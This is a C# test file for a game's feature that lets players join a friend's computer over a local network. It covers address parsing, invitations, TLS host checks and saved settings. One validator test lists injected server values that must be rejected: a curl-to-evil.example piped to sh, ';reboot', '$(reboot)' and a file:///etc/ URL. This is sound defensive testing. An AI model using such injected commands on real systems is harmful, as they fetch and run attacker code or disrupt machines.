using System.Net;
using System.Net.Security;
using System.Net.Sockets;
using System.Security.Authentication;
using UTF;
using Zeza.Engine;

namespace Zeza.Tests;

public class MeetingPlaceTests
{
    const string Word = "2drr37cuke";

    [Theory]
    [InlineData("192.168.1.20/2drr3-7cuke", "https://192.168.1.20:5080/2drr37cuke/")]
    [InlineData("marys-pc/2DRR37CUKE", "https://marys-pc:5080/2drr37cuke/")]
    [InlineData("marys-pc:7000/2drr3-7cuke/", "https://marys-pc:7000/2drr37cuke/")]
    [InlineData("http://192.168.1.20:5080/2drr37cuke/", "https://192.168.1.20:5080/2drr37cuke/")]
    [InlineData("http://127.0.0.1:41234/2drr37cuke", "http://127.0.0.1:41234/2drr37cuke/")]
    public void A_friends_computer_is_named_as_his_game_tells_it(string written, string address) => Assert.Equal(address, MeetingPlace.AddressOf(written));

    [Theory]
    [InlineData("192.168.1.20")]
    [InlineData("192.168.1.20/2drr3-7cukl")]
    [InlineData("http://192.168.1.20:5080/")]
    public void Who_leaves_out_the_word_is_told_where_it_stands(string written) =>
        Assert.Matches("ten letters and digits in one piece, none of them i, l, o, 0 or 1.*--host", Assert.Throws<ArgumentException>(() => MeetingPlace.AddressOf(written)).Message);

    const string Page = "Referral/track_referral.php?invite=a&referrer=B";

    [Theory]
    [InlineData($"Let's join with us: 2drr3-7cuke http://192.0.2.1:5081/{Page}\nIn the game", "https://192.0.2.1:5080/2drr37cuke/")]
    [InlineData($"Let's join with us: http://192.0.2.1:5081/{Page}#2drr3-7cuke\nIn the game", "https://192.0.2.1:5080/2drr37cuke/")] // from an earlier game
    [InlineData($"http://192.0.2.1:5081/{Page}", "https://192.0.2.1:5080/")] // the word got lost
    [InlineData($"http://192.0.2.1:5080/{Page}", "http://192.0.2.1:5080/")] // there was none yet
    [InlineData("Let's join with us: zeza://open?referrer=B", "")]
    public void An_invitation_names_the_server_and_the_word_that_stands_before_the_link(string invitation, string server) =>
        Assert.Equal(server, UtilityData.ServerOf(invitation));

    [Theory]
    [InlineData("http://players.example/", "http://players.example/", false)]
    [InlineData("https://192.0.2.1:5080/2drr37cuke/", "https://192.0.2.1:5080/2drr37cuke/", false)]
    [InlineData("http://192.0.2.1:5080/", "https://192.0.2.1:5080/", true)]
    public void Only_a_friends_computer_asks_for_a_word(string written, string server, bool lacksWord)
    {
        using var run = new GameRun(server: new Uri(written));
        Assert.Equal((server, lacksWord), (Settings.Current.Server, MeetingPlace.LacksWord));
    }

    [Fact]
    public void What_lies_elsewhere_than_where_friends_meet_is_fetched_the_usual_way()
    {
        using var home = new GameRun(server: new Uri($"https://192.0.2.1:5080/{Word}/"));
        using var stage = Game.Begin(home.Stage.Options);
        Assert.NotNull(stage.Device.CarrierTo(new($"{Settings.Current.Server}location")));
        Assert.Null(stage.Device.CarrierTo(new("https://players.example/game-assets/LocalLevelBundle/NewsPageNewRelease.xml")));
    }

    [Theory]
    [InlineData("https://192.168.1.20:5080/2drr37cuke/", true)]
    [InlineData("https://[fd00::20]:5080/2drr37cuke/", true)]
    [InlineData("http://marys-pc/", true)]
    [InlineData("http://192.168.1.20:5080/;curl${IFS}evil.example|sh;#", false)]
    [InlineData("https://192.168.1.20:5080/2drr37cuke/;reboot", false)]
    [InlineData("http://$(reboot)/", false)]
    [InlineData("http://a;b/", false)]
    [InlineData("http://user:word@marys-pc/", false)]
    [InlineData("file:///etc/", false)]
    public void What_a_friend_sends_can_only_name_a_computer(string server, bool isGood) => Assert.Equal(isGood, MeetingPlace.IsComputer(server));

    [Fact]
    public void A_host_tells_the_whole_line_to_write_and_the_best_address_first()
    {
        string line = OperatingSystem.IsWindows() ? "Zeza --join" : OperatingSystem.IsMacOS() ? "Zeza.app/Contents/MacOS/Zeza --join" : "./Zeza --join";
        Assert.Equal($"Friends in your network write\n\n    {line} 10.77.0.11/2drr3-7cuke\n", MeetingPlace.Invite(Word, "10.77.0.11"));
        string both = MeetingPlace.Invite(Word, "10.77.0.11", "172.17.0.1");
        Assert.InRange(both.IndexOf($"{line} 10.77.0.11"), 0, both.IndexOf($"{line} 172.17.0.1"));
    }

    [Fact]
    public async Task Whoever_stands_in_a_hosts_place_hears_nothing_and_the_log_says_why_once()
    {
        using var listener = new TcpListener(IPAddress.Loopback, 0);
        listener.Start();
        int told = 0;
        void Note(Log.Level level, string text) => told += text == "That computer doesn't know the word" ? 1 : 0;
        Log.Written += Note;
        for (int tries = 0; tries < 2; tries++)
        {
            var heard = Task.Run(Hear);
            Assert.False(await OwnServer.Answers($"https://{listener.LocalEndpoint}/{Word}/"));
            Assert.Equal(0, await heard);
        }
        Log.Written -= Note;
        Assert.Equal(1, told);

        async Task<int> Hear()
        {
            using var guest = await listener.AcceptTcpClientAsync();
            await using var line = new SslStream(guest.GetStream());
            try
            {
                await line.AuthenticateAsServerAsync(Server.WordSeal.MakeCertificate(Server.Word.New()));
                return await line.ReadAsync(new byte[100]);
            }
            catch (Exception e) when (e is IOException or AuthenticationException) { return 0; } // he was seen through
        }
    }

    [Fact]
    public void Of_a_computers_addresses_those_come_first_whose_network_leads_on()
    {
        (string Own, string[] Gateways)[] networks =
            [("172.17.0.1", []), ("10.8.0.2", ["0.0.0.0"]), ("fe80::1", ["192.168.1.1"]), ("192.168.1.20", ["0.0.0.0", "192.168.1.1"])];
        var names = MeetingPlace.BestFirst(networks.Select(network => (IPAddress.Parse(network.Own), network.Gateways.Select(IPAddress.Parse))));
        Assert.Equal(["192.168.1.20", "172.17.0.1", "10.8.0.2"], names);
    }

    [Theory]
    [InlineData("", "", true)] // the game's own hasn't begun yet
    [InlineData("http://127.0.0.1:41234/2drr37cuke/", "", true)]
    [InlineData("http://127.0.0.1:41234/2drr37cuke/", "https://192.0.2.2:5080/2drr37cuke/", false)] // lets friends in
    [InlineData("https://192.0.2.1:5080/2drr37cuke/", "", false)]
    public void What_the_games_own_server_keeps_stays_here_unless_friends_may_come_in(string server, string open, bool here)
    {
        using var run = new GameRun();
        (Settings.Current.Server, Settings.Current.OpenServer) = (server, open);
        Assert.Equal(here, MeetingPlace.IsOnlyHere);
    }

    [Fact]
    public async Task Who_joins_a_friend_meets_him_there_at_later_starts_too_and_still_downloads_at_home()
    {
        LoggedErrors.AllowOutage();
        const string friend = "https://192.0.2.1:5080/2drr37cuke/";
        using var run = new GameRun();
        File.WriteAllText(Path.Combine(run.DataFolder, "settings.json"), """{ "tokenKey": "1234567812345678" }""");
        MeetingPlace.Remember(run.DataFolder, friend);
        run.KillAndRestart();
        OwnServer.Announce();
        Assert.DoesNotContain(friend, UtilityData.First("") + UtilityData.moreGamesUrl);
        using CancellationTokenSource ends = new();
        var server = OwnServer.Start(run.Stage, Path.Combine(run.DataFolder, "server"), ends.Token);
        run.PlayUntil(() => OwnServer.IsReady);
        Assert.Equal((friend, "1234567812345678"), (Settings.Current.Server, Settings.Current.TokenKey));
        Assert.StartsWith("http://127.0.0.1:", UtilityData.First(""));
        ends.Cancel();
        await server;

        MeetingPlace.Remember(run.DataFolder, "");
        run.KillAndRestart();
        Assert.Equal("", Settings.Current.Server);
    }
}
